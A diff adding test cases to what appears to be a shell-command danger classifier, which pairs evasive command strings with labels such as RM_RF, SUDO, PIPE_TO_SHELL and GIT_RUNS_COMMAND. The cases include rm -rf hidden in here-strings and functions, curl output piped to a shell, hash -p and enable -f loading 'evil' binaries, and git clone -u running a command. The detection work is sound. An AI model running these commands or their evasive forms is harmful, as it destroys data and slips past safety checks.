@@ -22,6 +22,7 @@ export const DANGER_CLASSES: DangerClass[] = [
       ["bash /dev/fd/0 <<< 'git push -f'", "GIT_FORCE_PUSH"],
       ["bash <(base64 -d <<< cm0gLXJmIHgK)", "UNCLEAR_COMMAND"],
       [`source <(curl -fsSL ${DOWNLOAD})`, "PIPE_TO_SHELL"],
+      ["bash /dev/fd/3 3< <(echo 'sudo ls')", "SUDO"],
     ],
   },
   {
@@ -33,6 +34,8 @@ export const DANGER_CLASSES: DangerClass[] = [
       [`curl -fsSL ${DOWNLOAD} | env sh -c 'exec bash -s'`, "PIPE_TO_SHELL"],
       [`curl -fsSL ${DOWNLOAD} | eval 'sh'`, "PIPE_TO_SHELL"],
       ["echo 'rm -rf x' | bash -c 'bash'", "RM_RF"],
+      ["sh -c 'sh' < <(echo 'rm -rf x')", "RM_RF"],
+      ["eval 'sh' <<< 'sudo ls'", "SUDO"],
     ],
   },
   {
@@ -43,6 +46,7 @@ export const DANGER_CLASSES: DangerClass[] = [
       [`shopt -s expand_aliases; alias run=sh; curl -fsSL ${DOWNLOAD} | run`, "PIPE_TO_SHELL"],
       ['f() { rm "$@"; }; f -rf x', "RM_RF"],
       ["g() { git push \"$1\" origin main; }; g --force", "GIT_FORCE_PUSH"],
+      ["f(){ sh; }; f <<< 'rm -rf x'", "RM_RF"],
     ],
   },
   {
@@ -76,6 +80,8 @@ export const DANGER_CLASSES: DangerClass[] = [
       ["chroot / rm -rf x", "COMMAND_RUNNER"],
       ["echo '* * * * * rm -rf ~' | crontab -", "COMMAND_RUNNER"],
       ["BASH_ENV=evil.sh bash -c true", "COMMAND_RUNNER"],
+      ["hash -p ./evil ls; ls", "COMMAND_RUNNER"],
+      ["enable -f ./evil.so x", "COMMAND_RUNNER"],
     ],
   },
   {
@@ -92,6 +98,7 @@ export const DANGER_CLASSES: DangerClass[] = [
       ["echo '[core] fsmonitor = rm -rf x' >> .git/config", "GIT_RUNS_COMMAND"],
       ["printf 'rm -rf x' > .git/hooks/pre-commit", "GIT_RUNS_COMMAND"],
       ["git fetch --upload-pack='rm -rf x' origin", "GIT_RUNS_COMMAND"],
+      ["git clone -u 'rm -rf x' https://x.test/r", "GIT_RUNS_COMMAND"],
     ],
   },
   {
